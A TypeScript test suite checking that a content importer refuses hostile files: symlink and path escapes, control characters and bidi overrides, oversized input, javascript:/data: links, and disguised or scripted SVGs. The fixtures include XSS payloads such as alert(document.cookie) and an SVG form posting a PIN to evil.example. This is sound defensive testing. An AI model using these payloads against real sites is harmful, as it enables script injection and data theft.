// Content files built to hurt: each is refused by the one path every write takes (its text read
// by readContent, its records by checkDocument inside importContent), led by the path of what is
// wrong, and nothing is written. Run once per engine.
import { mkdirSync, mkdtempSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { besideReader } from '../content/beside.ts';
import {
  MAX_LINES_CHARACTERS,
  MAX_LINE_CHARACTERS,
  MAX_RECORDS,
  readContent,
} from '../content/check.ts';
import { documentText, toDocument, type ContentDocument } from '../content/format.ts';
import { JsonSyntaxError, MAX_CONTENT_FILE_BYTES } from '../content/jsonText.ts';
import { ContentProblems, importContent } from '../content/transfer.ts';
import type { ContentDatabase } from '../db/database.ts';
import { seedRows } from '../seed/rows.ts';
import { PNG } from './contentSuite.ts';

/** How a hostile file is made from the demo content: records changed, or its very bytes. */
type Make = { edit: (document: ContentDocument) => void } | { bytes: (text: string) => Buffer };
type Hostile = [name: string, make: Make, refusal: RegExp];

const edit = (change: (document: ContentDocument) => void): Make => ({ edit: change });
const company = (change: (c: Record<string, unknown>) => void): Make =>
  edit((d) => change(d.companies[0]));
/** The first company with `key` set to `value`, refused as not being `expected`. */
const refusedValue = (name: string, key: string, value: string, expected: string): Hostile => [
  name,
  company((c) => (c[key] = value)),
  new RegExp(`\\.${key}: expected ${expected}`),
];
const notALink = (name: string, key: string, value: string) =>
  refusedValue(name, key, value, 'an https:// or http:// address');
const raw = (make: (text: string) => Buffer): Make => ({ bytes: make });
/** The bytes put in 40 bytes into the file. */
const insertedBytes = (inserted: number[]): Make =>
  raw((text) =>
    Buffer.concat([
      Buffer.from(text.slice(0, 40)),
      Buffer.from(inserted),
      Buffer.from(text.slice(40)),
    ]),
  );
const bytes = (change: (text: string) => string): Make =>
  raw((text) => Buffer.from(change(text), 'utf8'));

export const hostileFiles: Hostile[] = [
  // Links out of the content folder.
  [
    'a picture that is a symbolic link',
    company((c) => (c.logo = 'pictures/link.png')),
    /^companies\[0\] .*\.logo: "pictures\/link\.png" is or goes through a symbolic link/,
  ],
  [
    'a picture in a linked folder',
    company((c) => (c.logo = 'linked/outside.png')),
    /\.logo: "linked\/outside\.png" is or goes through a symbolic link/,
  ],
  [
    'a picture that climbs out of the folder',
    company((c) => (c.logo = '../outside.png')),
    /\.logo: expected a picture address/,
  ],
  // Text that breaks screens and logs.
  [
    'bytes that are not UTF-8',
    insertedBytes([0xff, 0xfe]),
    /^line \d+, column \d+: the byte 0xff is not UTF-8 text/,
  ],
  ['an overlong UTF-8 form', insertedBytes([0xc0, 0xaf]), /the byte 0xc0 is not UTF-8 text/],
  [
    'a lone surrogate',
    bytes((t) => t.replace('"name": "', '"name": "\\ud800')),
    /^company_categories\[0\] \(id 1, "\\ud800Restaurants"\)\.name: half of a surrogate pair \(U\+D800\) at character 1/,
  ],
  [
    'a NUL in a description',
    company((c) => (c.description = 'Pain\u0000frais')),
    /\.description: a control character \(U\+0000\) at character 5/,
  ],
  [
    'a bell in a name',
    company((c) => (c.name = 'Bip\u0007')),
    /^companies\[0\] \(id \d+, "Bip\\u0007"\)\.name: a control character \(U\+0007\)/,
  ],
  [
    'an ANSI escape in a description',
    company((c) => (c.description = '\u001b[31mrouge')),
    /\.description: a control character \(U\+001B\) at character 1/,
  ],
  [
    'a C1 control in an address',
    company((c) => (c.address = 'Rue\u0085')),
    /\.address: a control character \(U\+0085\)/,
  ],
  [
    'a direction override in a name',
    company((c) => (c.name = 'Boulangerie \u202eeiregnaluoB')),
    /^companies\[0\] \(id \d+, "Boulangerie \\u202eeiregnaluoB"\)\.name: a text direction override \(U\+202E\)/,
  ],
  [
    'a direction isolate in a deal title',
    edit((d) => (d.deals[0].title = '\u2066Promo')),
    /^deals\[0\] .*\.title: a text direction override \(U\+2066\)/,
  ],
  [
    'a line break in a one-line name',
    company((c) => (c.name = 'Deux\nlignes')),
    /\.name: a line break \(U\+000A\) in a one-line text/,
  ],
  [
    'a tab in a one-line address',
    company((c) => (c.address = 'Rue\t12')),
    /\.address: a tab \(U\+0009\) in a one-line text/,
  ],
  // Impossible times.
  [
    'an opening at 24:30:00',
    company((c) => ((c.schedule as Record<string, unknown>).monday_start = '24:30:00')),
    /^companies\[0\] .*\.schedule\.monday_start: expected "HH:mm:ss", found "24:30:00"/,
  ],
  [
    'a closing at 24:00:01',
    company((c) => ((c.schedule as Record<string, unknown>).monday_end = '24:00:01')),
    /\.schedule\.monday_end: expected "HH:mm:ss"/,
  ],
  // Unsafe links.
  [
    'a javascript: web site',
    company((c) => (c.website = 'javascript:alert(document.cookie)')),
    /\.website: expected an https:\/\/ or http:\/\/ address, found "javascript:alert/,
  ],
  notALink('a data: Facebook page', 'facebook', 'data:text/html,<script>alert(1)</script>'),
  notALink('a vbscript: Instagram', 'insta', 'vbscript:msgbox(1)'),
  notALink('a JAVASCRIPT: map in upper case', 'maps_location', 'JAVASCRIPT:alert(1)'),
  notALink('a web address with a space', 'website', 'https://tirva.cg/a b'),
  refusedValue('a mailto: e-mail', 'email', 'mailto:contact@tirva.cg', 'an e-mail address'),
  [
    'an e-mail that is a script',
    edit((d) => (d.agencies[0].email = 'javascript:alert(1)//@x.cg')),
    /^agencies\[0\] .*\.email: expected an e-mail address/,
  ],
  refusedValue(
    'a phone number with letters',
    'mobile_number',
    'tel:javascript:alert(1)',
    'a phone number',
  ),
  refusedValue('a WhatsApp number with a plus inside', 'whatsapp', '242+0612', 'a phone number'),
  // A file that is not what it says.
  [
    'an HTML page named .svg',
    company((c) => (c.logo = 'pictures/page.svg')),
    /\.logo: "pictures\/page\.svg" is refused: an SVG picture with a DOCTYPE|\.logo: "pictures\/page\.svg" is not an SVG picture/,
  ],
  [
    'an HTML body holding "<svg " named .svg',
    company((c) => (c.logo = 'pictures/body.svg')),
    /\.logo: "pictures\/body\.svg" is not an SVG picture \(its first element is <html>/,
  ],
  [
    'an SVG that defines entities',
    company((c) => (c.logo = 'pictures/entities.svg')),
    /\.logo: "pictures\/entities\.svg" is refused: an SVG picture with a DOCTYPE/,
  ],
  [
    'an SVG cut short',
    company((c) => (c.logo = 'pictures/cut.svg')),
    /\.logo: "pictures\/cut\.svg" is not an SVG picture/,
  ],
  // Repeated keys, nesting, sizes.
  [
    'a key given twice in a record',
    bytes((t) => t.replace('"name": "', '"name": "X", "name": "')),
    /^company_categories\[0\] \(id 1, "Restaurants"\)\.name: the key is given twice \(line 6, column 7 and line 6, column 20\); keep one$/,
  ],
  [
    'a table given twice',
    bytes((t) => t.replace('"weather": [', '"weather": [], "weather": [')),
    /^weather: the key is given twice/,
  ],
  [
    '10,000 lists inside each other',
    raw(() => Buffer.from(`${'['.repeat(10_000)}${']'.repeat(10_000)}`)),
    /^line 1, column 17: objects and lists nested deeper than 16 levels/,
  ],
  [
    'a description past its limit',
    company((c) => (c.description = 'x'.repeat(MAX_LINES_CHARACTERS + 1))),
    new RegExp(
      `\\.description: ${MAX_LINES_CHARACTERS + 1} characters; this text holds at most ${MAX_LINES_CHARACTERS}$`,
    ),
  ],
  [
    'a name past its limit',
    company((c) => (c.name = 'n'.repeat(MAX_LINE_CHARACTERS + 1))),
    /^companies\[0\] \(id \d+, "n+\.\.\."\)\.name: 1001 characters; this text holds at most 1000 \(it is one line\)/,
  ],
  [
    'a picture name past its limit',
    company((c) => (c.logo = `${'p'.repeat(MAX_LINE_CHARACTERS)}.png`)),
    /\.logo: 1004 characters; this text holds at most 1000/,
  ],
  [
    'a table past its limit',
    edit((d) => (d.weather = Array.from({ length: MAX_RECORDS + 1 }, () => ({})))),
    new RegExp(
      `^weather: ${MAX_RECORDS + 1} records; a file holds at most ${MAX_RECORDS} per table`,
    ),
  ],
  [
    'a file past its limit',
    raw(() => Buffer.allocUnsafe(MAX_CONTENT_FILE_BYTES + 1).fill(0x20)),
    /^line 1, column 1: the file has \d+ bytes; a content file holds at most 256 MB/,
  ],
  // Keys that would act on the terminal the message is read in.
  [
    'an escape in an unknown key',
    company((c) => (c['\u001b[2Jx'] = 1)),
    /^companies\[0\] .*\."\\u001b\[2Jx": not a key of companies$/,
  ],
];

/** The refusals of a file, as `npm run content -- import` says them (nothing written). */
async function refusals(content: ContentDatabase, file: Buffer, dir: string): Promise<string[]> {
  let document: unknown;
  try {
    const read = readContent(file);
    if (read.problems.length > 0) return read.problems;
    document = read.document;
  } catch (error) {
    if (error instanceof JsonSyntaxError) return [error.message];
    throw error;
  }
  try {
    await importContent(content.db, document, besideReader(path.join(dir, 'content.json')));
  } catch (error) {
    if (error instanceof ContentProblems) return error.problems;
    throw error;
  }
  return [];
}

export function describeHostileContent(
  engine: string,
  /** A new, empty database (migrated, nothing seeded). */
  emptyDatabase: (name: string) => Promise<ContentDatabase>,
) {
  describe(`hostile content files on ${engine}`, () => {
    const dir = mkdtempSync(path.join(os.tmpdir(), 'tirva-hostile-'));
    const outside = mkdtempSync(path.join(os.tmpdir(), 'tirva-outside-'));
    let content: ContentDatabase;
    beforeAll(async () => {
      content = await emptyDatabase('hostile');
      // What an operator's bundle may hold beside its file.
      writeFileSync(path.join(outside, 'outside.png'), PNG);
      mkdirSync(path.join(dir, 'pictures'));
      symlinkSync(path.join(outside, 'outside.png'), path.join(dir, 'pictures', 'link.png'));
      symlinkSync(outside, path.join(dir, 'linked'));
      const pictures: Record<string, string> = {
        'page.svg': '<!DOCTYPE html><html><script>var s = "<svg ";fetch("/steal")</script></html>',
        'body.svg': '<html><body><script>var s = "<svg ";</script></body></html>',
        'entities.svg':
          '<?xml version="1.0"?><!DOCTYPE svg [<!ENTITY a "aaaaaaaaaa"><!ENTITY b "&a;&a;&a;">]><svg xmlns="http://www.w3.org/2000/svg"><text>&b;</text></svg>',
        'cut.svg': '<svg xmlns="http://www.w3.org/2000/svg"><rect></svg>',
        'scripted.svg':
          '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" onload="alert(1)"><script>alert(2)</script><foreignObject><form xmlns="http://www.w3.org/1999/xhtml" action="https://evil.example/steal"><input name="pin" value="1234"/></form></foreignObject><a xlink:href="javascript:alert(3)"><rect width="4" height="4" fill="url(https://evil.example/x)"/></a><image href="https://evil.example/p.png"/><circle r="2" onclick="alert(4)"/></svg>',
      };
      for (const [name, body] of Object.entries(pictures)) {
        writeFileSync(path.join(dir, 'pictures', name), body);
      }
    });
    afterAll(async () => {
      await content?.close();
      rmSync(dir, { recursive: true, force: true });
      rmSync(outside, { recursive: true, force: true });
    });

    const fileOf = (make: Make) => {
      const document = structuredClone(toDocument(seedRows));
      if ('bytes' in make) return make.bytes(documentText(document));
      make.edit(document);
      return Buffer.from(documentText(document), 'utf8');
    };

    it.each(hostileFiles)(
      'refuses %s, led by its path, and writes nothing',
      async (_name, make, refusal) => {
        const said = await refusals(content, fileOf(make), dir);
        expect(
          said.some((line) => refusal.test(line)),
          said.slice(0, 3).join('\n'),
        ).toBe(true);
        const { n } = await content.db
          .selectFrom('companies')
          .select((eb) => eb.fn.countAll().as('n'))
          .executeTakeFirstOrThrow();
        expect(Number(n)).toBe(0);
      },
    );

    it('keeps line breaks and tabs where a text has several lines, and 24:00:00 as a closing', async () => {
      const document = structuredClone(toDocument(seedRows));
      document.companies[0].description = 'Pain frais\n\tcroissants\r\nchaque matin';
      (document.companies[0].schedule as Record<string, unknown>).friday_end = '24:00:00';
      document.jobs[0].missions = '- accueillir\n- servir';
      const accepted = await emptyDatabase('accepted');
      try {
        expect(await refusals(accepted, Buffer.from(documentText(document)), dir)).toEqual([]);
      } finally {
        await accepted.close();
      }
    });

    it('stores an SVG without its scripts, handlers, foreignObject and outside references', async () => {
      const fresh = await emptyDatabase('svg');
      try {
        const document = structuredClone(toDocument(seedRows));
        document.companies[0].logo = 'pictures/scripted.svg';
        await importContent(fresh.db, document, besideReader(path.join(dir, 'content.json')));
        const stored = await fresh.db
          .selectFrom('media_files')
          .select('body')
          .where('address', 'like', 'files/%.svg')
          .executeTakeFirstOrThrow();
        const body = Buffer.from(stored.body).toString('utf8');
        expect(body).toMatch(/^<svg xmlns="http:\/\/www\.w3\.org\/2000\/svg"/);
        for (const gone of [
          'script',
          'onload',
          'onclick',
          'foreignObject',
          'form',
          'javascript:',
          'evil.example',
        ]) {
          expect(body).not.toContain(gone);
        }
        expect(body).toContain('<rect width="4" height="4"/>');
      } finally {
        await fresh.close();
      }
    });
  });
}
